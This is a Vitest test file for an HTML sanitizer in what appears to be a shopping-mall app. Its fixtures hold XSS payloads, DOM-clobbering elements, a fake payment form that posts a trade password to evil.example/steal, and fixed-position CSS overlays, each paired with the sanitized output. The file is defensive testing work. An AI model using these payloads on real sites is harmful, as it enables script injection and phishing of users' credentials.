import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from '../sanitize';

const HOST = 'http://mall.example:8080';

describe('sanitizeHtml', () => {
  it.each([
    ['<img src=x onerror="window.__hit=1">', '<img src="x">'],
    ['<p>a<script>window.__hit=1</script>b</p>', '<p>ab</p>'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<div onclick="window.__hit=1">x</div>', '<div>x</div>'],
    ['<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
    ['<iframe src="http://evil"></iframe>', ''],
  ])('strips what could run or restyle the app: %s', (dirty, clean) => {
    expect(sanitizeHtml(dirty, HOST)).toBe(clean);
  });

  it.each([
    // an element named like the runtime's global would make it look present
    ['<a id="orvRuntime" href="https://evil.example">x</a>', '<a href="https://evil.example" id="user-content-orvRuntime">x</a>'],
    ['<img name="orvRuntime" src="https://cdn.example/a.jpg">', '<img src="https://cdn.example/a.jpg" name="user-content-orvRuntime">'],
    // a form that asks for the trade password, and one that reloads the app when tapped; their text stays
    [
      '<form action="https://evil.example/steal" method="post"><p>支付验证</p><input type="password" placeholder="请输入交易密码"><button>确定</button></form>',
      '<p>支付验证</p>确定',
    ],
    ['<form><button>领取优惠券</button></form>', '领取优惠券'],
    ['<select name="x"><option>A</option></select><textarea>备注</textarea>', 'A备注'],
    // a block pinned over the tab bar keeps its other styles, not its position
    ['<div style="position: fixed; z-index: 99999; bottom: 0">领奖</div>', '<div style="z-index: 99999; bottom: 0px;">领奖</div>'],
    ['<div style="position: sticky; top: 0">x</div>', '<div style="top: 0px;">x</div>'],
    ['<div style="position:fixed !important;color:red">x</div>', '<div style="color: red;">x</div>'],
    ['<div style="position:/**/fixed">x</div>', '<div>x</div>'],
    ['<div style="--p: fixed; position: var(--p)">x</div>', '<div style="--p: fixed;">x</div>'],
  ])('lets nothing pose as the app: %s', (dirty, clean) => {
    expect(sanitizeHtml(dirty, HOST)).toBe(clean);
  });

  it.each(['position: relative; left: 4px', 'color: red; position: absolute', 'text-align: center'])('keeps a position that stays in the flow: %s', (css) => {
    expect(sanitizeHtml(`<div style="${css}">x</div>`, HOST)).toBe(`<div style="${css}">x</div>`);
  });

  it('keeps ordinary markup and inline styles', () => {
    const html = '<p style="text-align: center"><b>面霜</b> 50ml</p><ul><li>保湿</li></ul>';
    expect(sanitizeHtml(html, HOST)).toBe(html);
  });

  it.each([
    ['/uploads/a.jpg', `${HOST}/uploads/a.jpg`],
    ['//cdn.example/a.jpg', '//cdn.example/a.jpg'],
    ['https://cdn.example/a.jpg', 'https://cdn.example/a.jpg'],
    ['uploads/a.jpg', 'uploads/a.jpg'],
  ])('picture %s is shown from %s', (src, shown) => {
    expect(sanitizeHtml(`<img src="${src}">`, HOST)).toBe(`<img src="${shown}">`);
  });

  it('a host given with a trailing slash does not double it', () => {
    expect(sanitizeHtml('<img src="/a.jpg">', `${HOST}/`)).toBe(`<img src="${HOST}/a.jpg">`);
  });
});
